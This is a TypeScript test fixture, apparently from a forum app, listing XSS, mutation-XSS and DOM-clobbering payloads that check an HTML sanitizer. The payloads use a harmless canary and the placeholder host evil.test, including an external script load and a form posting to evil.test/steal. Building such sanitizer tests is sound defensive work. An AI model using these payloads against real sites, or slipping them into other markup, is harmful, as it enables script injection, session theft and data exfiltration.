// The project's own table of script-injection and mutation-XSS payloads for post HTML. Each runs
// the canary (window.__pwned) or reaches the attacker's origin (evil.test) if anything lets it
// through; `text` must still show after sanitizing, `tap` names an element to tap.

export const ATTACKER = 'evil.test';

/**
 * The canary counts its runs: the first turns undefined into 1, the second gives 2. It is one
 * expression without spaces, quotes or angle brackets, so the same string fits a script body, a
 * quoted or unquoted attribute and a javascript: address. Keep it that way: a space would end the
 * unquoted value in onerror=..., and a double quote would close onerror="...", leaving a payload
 * that can no longer run and a test that passes for nothing. The srcdoc entry sets parent.__pwned
 * instead, because its script runs in the frame's own window.
 */
const PWN = '(window.__pwned=(window.__pwned||0)+1)';

/**
 * One case of the table. Both optional fields are matched by what the reader sees, not by id or
 * selector. Three entries have no text because their markup holds no wording that has to survive:
 * the svg link, the MathML href and the form inside math. A tap is given where loading alone
 * proves nothing, as with a link or a form that acts only when used. It may differ from text: the
 * form entry looks for 表单 but taps 提交表单.
 */
export interface XssPayload {
  name: string;
  /**
   * Raw markup, often malformed on purpose, so it must not be tidied or reformatted. Entities are
   * left for the HTML parser to decode: &#x09; becomes a tab inside "javascript:", which the URL
   * parser then drops, making the address work again.
   */
  html: string;
  /** Visible text that must survive. */
  text?: string;
  /** Text of the element to tap. */
  tap?: string;
}

/**
 * Most entries put harmless wording beside the payload, so that throwing away the whole post fails
 * as well. Several depend on where the parser ends an element: <!--> is already a complete
 * comment, and the first </noscript> closes its element even inside a title when scripting is on.
 * Two carry neither the canary nor evil.test: the unclosed nesting, and the last entry, whose ids
 * and names could shadow globals. If its id __pwned survived, window.__pwned would read as that
 * element without any script having run.
 */
export const XSS_PAYLOADS: XssPayload[] = [
  // Script itself.
  { name: 'inline script', html: `<p>脚本一</p><script>${PWN}</script>`, text: '脚本一' },
  { name: 'script from elsewhere', html: `<script src="https://${ATTACKER}/x.js"></script><p>外部脚本</p>`, text: '外部脚本' },
  { name: 'script in a template', html: `<template><script>${PWN}</script></template><p>模板</p>`, text: '模板' },
  // Handlers.
  { name: 'image error handler', html: `<img src="x" onerror="${PWN}"><p>图片事件</p>`, text: '图片事件' },
  { name: 'handler without quotes', html: `<img src=x onerror=${PWN}//><p>无引号</p>`, text: '无引号' },
  { name: 'details toggle', html: `<details open ontoggle="${PWN}"><summary>详情</summary>内容</details>`, text: '详情' },
  { name: 'media source error', html: `<video><source onerror="${PWN}"></video><p>视频</p>`, text: '视频' },
  { name: 'click handler on a link', html: `<a href="/topics/1" onclick="${PWN}">点击事件</a>`, text: '点击事件', tap: '点击事件' },
  { name: 'focus handler with autofocus', html: `<input autofocus onfocus="${PWN}"><p>聚焦</p>`, text: '聚焦' },
  // Addresses.
  { name: 'javascript: link', html: `<a href="javascript:${PWN}">链接一</a>`, text: '链接一', tap: '链接一' },
  { name: 'javascript: link with a tab inside', html: `<a href="jav&#x09;ascript:${PWN}">链接二</a>`, text: '链接二', tap: '链接二' },
  { name: 'javascript: link as entities', html: `<a href="&#106;&#97;vascript:${PWN}">实体编码</a>`, text: '实体编码', tap: '实体编码' },
  { name: 'data: link', html: `<a href="data:text/html,&lt;script&gt;${PWN}&lt;/script&gt;">数据链接</a>`, text: '数据链接', tap: '数据链接' },
  { name: 'javascript: picture', html: `<img src="javascript:${PWN}"><p>伪协议图片</p>`, text: '伪协议图片' },
  { name: 'data: svg picture', html: `<img src="data:image/svg+xml,&lt;svg onload='${PWN}'/&gt;"><p>数据图片</p>`, text: '数据图片' },
  { name: 'javascript: frame', html: `<iframe src="javascript:${PWN}"></iframe><p>框架</p>`, text: '框架' },
  { name: 'frame with its own document', html: `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><p>内嵌文档</p>`, text: '内嵌文档' },
  { name: 'object', html: `<object data="https://${ATTACKER}/x.swf"></object><embed src="https://${ATTACKER}/y"><p>插件</p>`, text: '插件' },
  // SVG and MathML.
  { name: 'svg onload', html: `<svg onload="${PWN}"><circle r="5"></circle></svg><p>矢量图</p>`, text: '矢量图' },
  { name: 'svg animation', html: `<svg><animate onbegin="${PWN}" attributeName="x" dur="1s"></animate></svg><p>动画</p>`, text: '动画' },
  { name: 'svg link', html: `<svg><a href="javascript:${PWN}"><text x="20" y="20">矢量链接</text></a></svg>` },
  { name: 'svg image from elsewhere', html: `<svg><image href="https://${ATTACKER}/i.png"></image></svg><p>矢量外图</p>`, text: '矢量外图' },
  { name: 'style inside svg', html: `<svg><style><img src=x onerror="${PWN}"></style></svg><p>矢量样式</p>`, text: '矢量样式' },
  { name: 'mathml with mglyph and style', html: `<math><mtext><table><mglyph><style><img src=x onerror="${PWN}"></style></mglyph></table></mtext></math><p>公式</p>`, text: '公式' },
  { name: 'mathml href', html: `<math href="javascript:${PWN}"><mi>公式链接</mi></math>` },
  // Loading from elsewhere.
  { name: 'srcset', html: `<img src="/img/default_avatar.png" srcset="https://${ATTACKER}/a.png 2x"><p>多图源</p>`, text: '多图源' },
  { name: 'picture source', html: `<picture><source srcset="https://${ATTACKER}/p.png"><img src="/img/default_avatar.png"></picture><p>图源</p>`, text: '图源' },
  { name: 'poster', html: `<video poster="https://${ATTACKER}/poster.png"></video><p>封面</p>`, text: '封面' },
  { name: 'stylesheet', html: `<link rel="stylesheet" href="https://${ATTACKER}/x.css"><p>样式表</p>`, text: '样式表' },
  { name: 'style element', html: `<style>@import url(https://${ATTACKER}/i.css); body { background: url(https://${ATTACKER}/b.png) }</style><p>内联样式</p>`, text: '内联样式' },
  { name: 'style attribute', html: `<div style="background-image:url(https://${ATTACKER}/s.png)">样式属性</div>`, text: '样式属性' },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=https://${ATTACKER}/"><p>跳转</p>`, text: '跳转' },
  { name: 'base address', html: `<base href="https://${ATTACKER}/"><a href="topics/1">基址</a>`, text: '基址', tap: '基址' },
  { name: 'link ping', html: `<a href="/topics/1" ping="https://${ATTACKER}/ping">通知链接</a>`, text: '通知链接', tap: '通知链接' },
  { name: 'form', html: `<form action="https://${ATTACKER}/steal"><input name="q" value="1"><button>提交表单</button></form><p>表单</p>`, text: '表单', tap: '提交表单' },
  // Nested, broken and mutating markup.
  { name: 'noscript title', html: `<noscript><p title="</noscript><img src=x onerror=${PWN}>"></noscript><p>无脚本</p>`, text: '无脚本' },
  { name: 'form inside math', html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${PWN}>` },
  { name: 'comment that closes early', html: `<!--><img src=x onerror=${PWN}>--><p>注释</p>`, text: '注释' },
  { name: 'attribute breaking out', html: `<img alt="&quot;&gt;&lt;img src=x onerror=${PWN}&gt;" src="/img/default_avatar.png"><p>属性</p>`, text: '属性' },
  { name: 'unclosed nesting', html: '<p><b><i>嵌套<a href="/topics/1"><div></b>未闭合</p></i>', text: '嵌套' },
  { name: 'textarea closing', html: `<textarea></textarea><img src=x onerror=${PWN}></textarea><p>文本框</p>`, text: '文本框' },
  { name: 'declarative shadow root', html: `<div><template shadowrootmode="open"><img src=x onerror="${PWN}"></template></div><p>影子树</p>`, text: '影子树' },
  // DOM clobbering through id and name.
  {
    name: 'names of the page',
    html: '<a id="app" href="/x">应用</a><img name="getElementById" src="/img/default_avatar.png"><form id="Capacitor"></form><a id="__pwned" name="cookie" href="/y">覆盖</a>',
    text: '覆盖',
  },
];
